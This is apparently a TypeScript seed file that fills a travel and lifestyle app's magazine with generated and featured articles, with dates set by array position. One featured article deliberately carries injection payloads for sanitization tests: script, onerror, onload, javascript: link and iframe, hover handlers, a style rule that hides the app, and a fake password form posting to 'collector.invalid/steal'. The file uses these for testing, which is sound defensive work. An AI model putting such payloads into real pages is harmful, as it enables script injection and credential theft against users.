/*
 * Fills the magazine with short template articles, one for each listed subject, followed by a
 * handful of hand-written ones. All of them go into a single array, and the position in that array
 * alone decides the publication date, so the order of the categories, subjects and featured pieces
 * is part of the data. The template articles take their subtitle from a generator seeded by their
 * running number, which makes it repeatable. One featured article carries active content for the
 * journeys to open.
 */
import type { Database } from 'better-sqlite3'
import { seededRandom } from './random'

/** The magazine's categories as the app's addresses name them (/magazine/browse/<category>). */
export const MAGAZINE_CATEGORIES = [
  'travel',
  'dining',
  'culture',
  'fashion',
  'home',
  'interiors',
  'luxury',
  'lifestyle',
  'philanthropy',
] as const

/**
 * An article whose body tries every way of running code that formatted text offers. The app
 * must show its formatting and run none of it; the journeys open it by this title.
 */
export const HOSTILE_ARTICLE_TITLE = 'Opening Night at the Harbour Opera'

/**
 * Each snippet that could run writes its own name to __articleRan, so a check can tell not just
 * that something ran but which way it got through; the frame writes to its parent because it has a
 * window of its own. The form and the style rule set no flag: one would show a password field, the
 * other would hide the whole app. Ordinary headings, emphasis and a quotation sit in between, so
 * that dropping the entire body would be noticed too.
 */
const HOSTILE_CONTENT = `
<p>The lights dim, the orchestra tunes, and <strong>the harbour falls silent</strong>.
This season's opening night was <em>a triumph</em> from the first note.</p>
<script>window.__articleRan = 'script'; alert('script')</script>
<h2>A season to remember</h2>
<p><img src="/assets/no-such-picture.png" onerror="window.__articleRan = 'onerror'; alert('onerror')">
The programme runs from <b>Puccini</b> to a new commission by the company's young composers.</p>
<svg width="1" height="1" onload="window.__articleRan = 'svg'"></svg>
<p><a href="javascript:window.__articleRan = 'link'; alert('link')">Book your seats</a> early:
the best boxes go within days.</p>
<iframe src="javascript:parent.__articleRan = 'iframe'"></iframe>
<div onmouseover="window.__articleRan = 'hover'" style="padding: 4px 0">
  <blockquote>“Nothing prepares you for the sound of a full house holding its breath.”</blockquote>
</div>
<form action="https://collector.invalid/steal"><input name="password" placeholder="Password"><button>Sign in</button></form>
<style>ion-app { display: none !important; }</style>
<p>Members receive <strong>priority booking</strong> and a glass of champagne in the foyer.</p>
`

/**
 * The content is HTML. The category is a plain string here, so the compiler does not check the
 * featured articles against MAGAZINE_CATEGORIES; a misspelt one would be stored as it stands.
 */
type Article = { category: string; title: string; subtitle: string; content: string }

/**
 * The order counts: later entries get later dates, so the last one here is the newest article of
 * the whole magazine.
 */
const FEATURED: Article[] = [
  {
    category: 'travel',
    title: 'Slow Travel Along the Dalmatian Coast',
    subtitle: 'Island ferries, stone villages and long lunches by the sea',
    content: `
<p>There is no hurrying on the islands. The ferries keep their own time, and so, after a day
or two, will you. <strong>Start in Split</strong>, where the old town is built inside a Roman
palace, then let the boats carry you south.</p>
<img src="/assets/hot-air-balloons.jpg" alt="Balloons over a valley at sunrise">
<h2>Where to stay</h2>
<ul>
  <li><strong>Hvar</strong>: lavender fields and a harbour full of yachts</li>
  <li><strong>Korčula</strong>: the walled town where Marco Polo is said to have been born</li>
  <li><strong>Vis</strong>: the quietest of the three, with the best seafood</li>
</ul>
<blockquote>“Take the slow boat. The fast one only gets you there sooner.”</blockquote>
<p>Read more about island hopping on <a href="https://www.example.org/dalmatia">our travel desk</a>.</p>`,
  },
  {
    category: 'dining',
    title: 'The Return of the Chef’s Table',
    subtitle: 'Why the best seat in the house is now in the kitchen',
    content: `
<p>Ten seats, one counter and a menu that changes with the morning's catch: the
<em>chef's table</em> is back, and it is the hardest booking in town.</p>
<h2>What to expect</h2>
<ol>
  <li>A welcome glass and a tour of the pass</li>
  <li>Eight to twelve small courses, cooked in front of you</li>
  <li>Conversation with the brigade between services</li>
</ol>
<p>Bookings open on the first of each month at <strong>10 am</strong>.</p>`,
  },
  {
    category: 'culture',
    title: HOSTILE_ARTICLE_TITLE,
    subtitle: 'A gala evening of arias under the stars',
    content: HOSTILE_CONTENT,
  },
  {
    category: 'interiors',
    title: 'Warm Minimalism',
    subtitle: 'Soft woods, lime plaster and the art of leaving things out',
    content: `
<p>The new minimalism is not cold. It is <strong>oak and linen</strong>, lime-washed walls and
light that moves across the room through the day.</p>
<img src="/assets/art-gallery-preview.jpg" alt="A quiet gallery wall with three framed paintings">
<h3>Three rules</h3>
<ul><li>Fewer, better pieces</li><li>Natural materials</li><li>Space to breathe</li></ul>`,
  },
  {
    category: 'philanthropy',
    title: 'Giving That Travels',
    subtitle: 'How a weekend away became a new roof for a hospice',
    content: `
<p>Every booking made through Heartvoy sends a share to the member's chosen charity. Last year
that added up to <strong>a new roof</strong> for a hospice in the Kestrel Valley.</p>
<p>“We never asked for a penny,” says one member. “We just booked our holidays.”</p>`,
  },
]

/**
 * Shared by all template articles, so the same line turns up under several titles. Adding,
 * removing or moving a line can change which subtitle an article gets.
 */
const SUBTITLES = [
  'What the locals know, and where they go',
  'Our editors’ guide for the season ahead',
  'The people, places and small pleasures behind it',
  'Five reasons to make time for it this year',
  'An insider’s view, from those who know it best',
  'How to enjoy it well, and without the crowds',
  'A quiet revolution, and why it matters',
  'Slow down, look closer, stay a little longer',
]

/**
 * Keyed by the category list, so a category added there without subjects here does not compile.
 * Each string becomes the title of one article and is also placed in its text.
 */
const SUBJECTS: Record<(typeof MAGAZINE_CATEGORIES)[number], string[]> = {
  travel: [
    'Alpine Rail Journeys',
    'Hidden Lisbon',
    'Safari by Night',
    'The Amalfi Off-Season',
    'Nordic Light',
    'Island Cabins',
    'Desert Stargazing',
    'Kyoto in Autumn',
    'Patagonian Trails',
    'The Scottish Isles',
    'Riverside Paris',
    'Canal Boats of Flanders',
    'Vineyards of the Douro',
    'Winter in Vienna',
    'The Great Ocean Road',
    'Tuscan Hill Towns',
    'Fjord Cruising',
    'Marrakech Riads',
    'The Cornish Coast',
    'Lake Como by Boat',
    'Andalusian Summers',
    'Iceland’s Ring Road',
    'Sicilian Street Life',
    'Charleston Porches',
  ],
  dining: [
    'Natural Wine Bars',
    'The Perfect Sourdough',
    'Coastal Seafood Shacks',
    'Tea Ceremonies',
    'Farm-to-Table Feasts',
    'Street Food Markets',
  ],
  culture: [
    'Open-Air Theatre',
    'New Jazz Quarters',
    'Poetry Festivals',
    'Private Museums',
    'Film Under the Stars',
  ],
  fashion: [
    'Tailoring Revived',
    'Slow Fashion Labels',
    'The Silk Scarf',
    'Heritage Knitwear',
    'Vintage Watches',
  ],
  home: [
    'Kitchen Gardens',
    'The Reading Nook',
    'Hosting a Long Lunch',
    'Bedrooms for Better Sleep',
  ],
  interiors: [
    'Colour Drenching',
    'Handmade Tiles',
    'Statement Lighting',
    'Curved Furniture',
    'Old Houses, New Life',
  ],
  luxury: [
    'Superyacht Charters',
    'Private Islands',
    'Bespoke Perfume',
    'Vintage Cars',
    'Hotel Suites with a Story',
  ],
  lifestyle: [
    'Morning Rituals',
    'Wellness Retreats',
    'The Art of the Weekend',
    'Cold-Water Swimming',
    'Digital Detox Cabins',
    'Urban Beekeeping',
  ],
  philanthropy: ['Rewilding Projects', 'Community Kitchens', 'Music for Every School'],
}

/**
 * Every article has a generator of its own, seeded with 4200 plus its number, so its subtitle does
 * not depend on how many draws others made. The subject goes into the markup unchanged and should
 * therefore be plain words without angle brackets or ampersands.
 */
function generated(category: (typeof MAGAZINE_CATEGORIES)[number], subject: string, n: number) {
  const random = seededRandom(4200 + n)
  return {
    category,
    title: subject,
    subtitle: random.pick(SUBTITLES),
    content: `
<p>This month we turn to <strong>${subject}</strong>. We spent weeks with the people who make
it special, and came back with more stories than we could print.</p>
<h2>Why now</h2>
<p>Interest has never been higher, and the best of it is still <em>off the beaten track</em>.
Go early in the season, book ahead, and leave room in the day for the unexpected.</p>
<ul><li>Ask locals where they go</li><li>Travel light</li><li>Stay a night longer</li></ul>`,
  }
}

/** The magazine's articles, newest first by a date spread over the last two years. */
export function seedMagazine(db: Database): number {
  // Prepared once and run for each article. No transaction is opened here, so grouping the inserts
  // is up to the caller.
  const insert = db.prepare(
    `INSERT INTO magazine_articles (category, title, subtitle, image, content, published_at)
     VALUES (?, ?, ?, '', ?, ?)`,
  )
  const articles: Article[] = []
  // Runs on across categories instead of restarting, so each template article has a different
  // seed. A subject inserted early therefore renumbers those after it and may change their
  // subtitles.
  let n = 0
  for (const category of MAGAZINE_CATEGORIES) {
    // Travel has more than one page's worth, so the count shows a part of the total.
    for (const subject of SUBJECTS[category]) articles.push(generated(category, subject, n++))
  }
  // Older first, so the featured articles (inserted last) are the newest of their category.
  const start = Date.parse('2025-01-06T00:00:00Z')
  // The 63 template articles take indexes 0 to 62 and the featured ones follow from 63.
  const all = [...articles, ...FEATURED]
  all.forEach((article, index) => {
    // Articles are two days apart: index 0 falls on 2025-01-06, index 1 on 2025-01-08 and index
    // 63, the first featured one, on 2025-05-12. The start is midnight UTC and toISOString also
    // works in UTC, so the first ten characters are the intended day in whatever time zone the
    // server runs.
    const day = new Date(start + index * 2 * 86_400_000).toISOString().slice(0, 10)
    insert.run(article.category, article.title, article.subtitle, article.content.trim(), day)
  })
  // The number of articles written, template and featured together.
  return all.length
}
